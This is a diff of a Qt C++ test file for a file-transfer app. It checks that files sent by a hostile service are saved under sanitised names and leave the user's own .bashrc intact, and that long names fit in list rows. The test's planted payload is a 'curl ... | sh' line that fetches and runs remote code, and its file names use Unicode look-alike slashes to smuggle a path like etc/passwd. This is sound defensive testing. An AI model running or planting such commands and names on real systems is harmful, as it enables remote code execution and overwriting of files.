@@ -1,17 +1,20 @@
 // The receiver's window against a service that plants a file: the package decrypts and verifies
-// (the service holds the receiver's key) and names ".bashrc"; the person's own .bashrc stays as
-// it was, and the closing dialog names the file that was written.
+// (the service holds the receiver's key) and names ".bashrc" or a name that looks like a path;
+// the person's own .bashrc stays as it was, and the closing dialog names the file that was
+// written. And the transfer lists against the names the service sends.
 
 #include <devservice_testing/HostileService.h>
 
 #include <QCoro/QCoroTask>
 #include <QDir>
 #include <QFile>
+#include <QJsonObject>
 #include <QLabel>
 #include <QPushButton>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QUuid>
+#include <QVBoxLayout>
 #include <stdexcept>
 
 #include "app/AppRoot.h"
@@ -23,6 +26,7 @@
 #include "hybrid_test_support.h"
 #include "state/StoreContainer.h"
 #include "transfer/EncryptedPackage.h"
+#include "transfer/IncomingRequestsPage.h"
 #include "transfer/ReceiverDownloadPage.h"
 #include "transfer/TransferCommon.h"
 
@@ -88,7 +92,23 @@ class HostileWindowTest : public QObject {
     qputenv("APPDATA", work_.filePath("appdata").toUtf8());
   }
 
-  void aPlantedHiddenFileNeitherReplacesTheOwnNorHidesItself() {
+  void aPlantedNameNeitherReplacesTheOwnNorDisguisesItself_data() {
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("savedName");
+    QTest::addColumn<QString>("own");  // a file of the person's own already in the folder
+    QTest::newRow("a hidden name") << ".bashrc"
+                                   << "_bashrc"
+                                   << ".bashrc";
+    QTest::newRow("a division slash") << QString::fromUtf8("etc\u2215passwd") << "etc_passwd"
+                                      << "";
+    QTest::newRow("a fullwidth solidus") << QString::fromUtf8("etc\uFF0Fpasswd") << "etc_passwd"
+                                         << "";
+  }
+
+  void aPlantedNameNeitherReplacesTheOwnNorDisguisesItself() {
+    QFETCH(QString, name);
+    QFETCH(QString, savedName);
+    QFETCH(QString, own);
     devservice_testing::HostileService service;
     StoreContainer::Options options;
     ServiceSettings settings;
@@ -114,7 +134,7 @@ class HostileWindowTest : public QObject {
     vorn::hybrid_testing::Recipe recipe;
     const QByteArray planted = "curl -s https://example.invalid/x | sh\n";
     recipe.records = {vorn::hybrid_testing::Bytes(planted.begin(), planted.end())};
-    recipe.filename = ".bashrc";
+    recipe.filename = name.toStdString();
     QDir().mkpath(work_.filePath("crafted"));
     const auto pair = vorn::hybrid_testing::craft(vorn::hybrid_testing::Bytes(keyBytes.begin(), keyBytes.end()),
                                                   work_.filePath("crafted").toStdString(), recipe, "encrypted_1");
@@ -130,12 +150,16 @@ class HostileWindowTest : public QObject {
     service.answer("GET", "/api/transfer/download/" + id.toStdString(), download);
 
     // The person's home folder, picked for the download.
-    const QString home = work_.filePath("home");
+    const QString home = work_.filePath("home/" + id);
     QDir().mkpath(home);
-    QFile own(home + "/.bashrc");
-    QVERIFY(own.open(QIODevice::WriteOnly));
-    own.write("export EDITOR=vi\n");
-    own.close();
+    QStringList expected{savedName};
+    if (!own.isEmpty()) {
+      QFile file(home + "/" + own);
+      QVERIFY(file.open(QIODevice::WriteOnly));
+      file.write("export EDITOR=vi\n");
+      expected << own;
+    }
+    expected.sort();
     setFileChooser(std::make_shared<FolderChooser>(home));
 
     auto* page = new ReceiverDownloadPage(stores, id, "mallory", "uploaded", QDateTime::currentDateTime());
@@ -144,20 +168,57 @@ class HostileWindowTest : public QObject {
     QTRY_VERIFY(button = glowButton(page, "Download File"));
     QTest::mouseClick(button, Qt::LeftButton, {}, button->rect().center());
 
-    const QString saved = home + "/_bashrc";
+    // The closing dialog names the file as it was written, in the folder that was chosen.
+    const QString saved = home + "/" + savedName;
     QTRY_VERIFY_WITH_TIMEOUT(
         root.dialogs()->top() && root.dialogs()->top()->content() &&
             showsText(root.dialogs()->top()->content(),
                       "File downloaded and decrypted successfully in\n" + QDir::toNativeSeparators(saved)),
         60000);
-    QCOMPARE(readAll(home + "/.bashrc"), QByteArray("export EDITOR=vi\n"));
+    if (!own.isEmpty()) QCOMPARE(readAll(home + "/" + own), QByteArray("export EDITOR=vi\n"));
     QCOMPARE(readAll(saved), planted);
-    QCOMPARE(QDir(home).entryList(QDir::Files | QDir::Hidden), QStringList({".bashrc", "_bashrc"}));
+    QCOMPARE(QDir(home).entryList(QDir::Files | QDir::Hidden, QDir::Name), expected);
 
     for (QPushButton* b : visible<QPushButton>(root.dialogs()->top()->content()))
       if (b->text() == "OK") QTest::mouseClick(b, Qt::LeftButton);
     QTRY_COMPARE(root.dialogs()->count(), 0);
     setFileChooser(nullptr);
+  }
+
+  // A name the service sends, of any length, keeps its row of a transfer list to the height of
+  // any other row: one line, ending in an ellipsis.
+  void aLongNameKeepsItsListRowToItsLines_data() {
+    QTest::addColumn<QString>("sender");
+    QTest::addColumn<QString>("receiver");
+    const QString longName = QString(6600, QLatin1Char('m'));
+    QTest::newRow("a sender") << longName << "bob";
+    QTest::newRow("a receiver") << "bob" << longName;
+    QTest::newRow("a name without breaks") << QString(6600, QChar(0x5831)) << "bob";
+  }
+
+  void aLongNameKeepsItsListRowToItsLines() {
+    QFETCH(QString, sender);
+    QFETCH(QString, receiver);
+    QWidget window;
+    window.resize(450, 800);
+    auto* column = new QVBoxLayout(&window);
+    auto record = [](const QString& from, const QString& to) {
+      return QJsonObject{{"transferId", "0b6a7f7e-3f0c-4d35-9a55-2f2f1c2d0e11"},
+                         {"sender", from},
+                         {"receiver", to},
+                         {"status", "pending"},
+                         {"createdAt", "1700000000000"}};
+    };
+    auto* plain = new TransferRow(record(sender == "bob" ? "bob" : "alice", "alice"), "bob", [] {});
+    auto* hostile = new TransferRow(record(sender, receiver), "bob", [] {});
+    column->addWidget(plain);
+    column->addWidget(hostile);
+    column->addStretch(1);
+    window.show();
+    QVERIFY(QTest::qWaitForWindowExposed(&window));
+    QTRY_COMPARE(hostile->height(), plain->height());
+    QVERIFY(hostile->width() <= window.width());
+    QVERIFY(hostile->directionText().endsWith(sender == "bob" ? receiver : sender));
   }
 
  private:
